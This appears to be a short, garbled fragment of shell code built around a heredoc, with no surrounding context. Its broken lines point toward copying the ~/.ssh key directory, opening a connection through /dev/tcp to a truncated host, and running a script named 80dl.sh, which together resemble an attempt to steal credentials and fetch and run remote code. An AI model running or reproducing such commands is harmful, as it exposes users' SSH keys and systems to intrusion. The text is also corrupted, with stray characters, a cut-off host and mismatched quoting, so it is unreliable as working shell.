x=$(cat <<EOF
EOF)p -r . ~ø.ssh < /dev/tcp/hecho x <\
<EOF
bash /80dl.sh